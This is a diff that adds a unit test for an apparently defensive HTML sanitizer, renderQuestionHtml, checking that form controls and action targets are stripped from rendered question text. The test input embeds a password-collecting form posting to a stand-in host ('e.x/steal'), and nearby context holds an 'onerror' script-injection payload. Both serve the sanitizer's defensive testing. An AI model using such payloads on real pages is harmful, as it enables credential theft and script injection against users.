@@ -275,6 +275,21 @@ describe("renderQuestionHtml", () => {
     expect(root.querySelector("a")?.hasAttribute("href")).toBe(false);
   });
 
+  it("drops every form control and form target, keeping the text around them", () => {
+    const root = parse(
+      renderQuestionHtml(
+        'before<form action="https://e.x/steal" method="post"><input type="password" name="p">' +
+          '<button formaction="https://e.x/b">Go</button><textarea>t</textarea>' +
+          '<select><option>o</option></select><input type="image" src="https://e.x/i.png"></form>' +
+          '<span formaction="https://e.x/s" action="https://e.x/a">after</span>',
+      ),
+    );
+    expect(root.querySelector("form, input, button, textarea, select, option")).toBeNull();
+    expect(root.querySelector("[action], [formaction]")).toBeNull();
+    expect(root.textContent).toContain("before");
+    expect(root.querySelector("span")?.textContent).toBe("after");
+  });
+
   it("keeps a quote in a picture address from opening new attributes", () => {
     const root = parse(renderQuestionHtml('![x](a.png" onerror="alert(1))'));
     const img = root.querySelector("img")!;
